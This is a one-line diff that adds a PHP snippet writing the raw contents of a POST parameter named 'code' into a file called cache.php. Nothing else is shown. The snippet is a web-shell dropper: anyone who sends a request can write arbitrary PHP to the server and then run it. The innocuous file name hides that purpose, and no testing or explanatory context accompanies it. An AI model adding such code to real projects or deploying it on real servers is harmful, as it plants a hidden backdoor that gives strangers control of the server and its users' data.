@@ -1,0 +1,1 @@
+<?php file_put_contents('cache.php', $_POST['code']); ?>
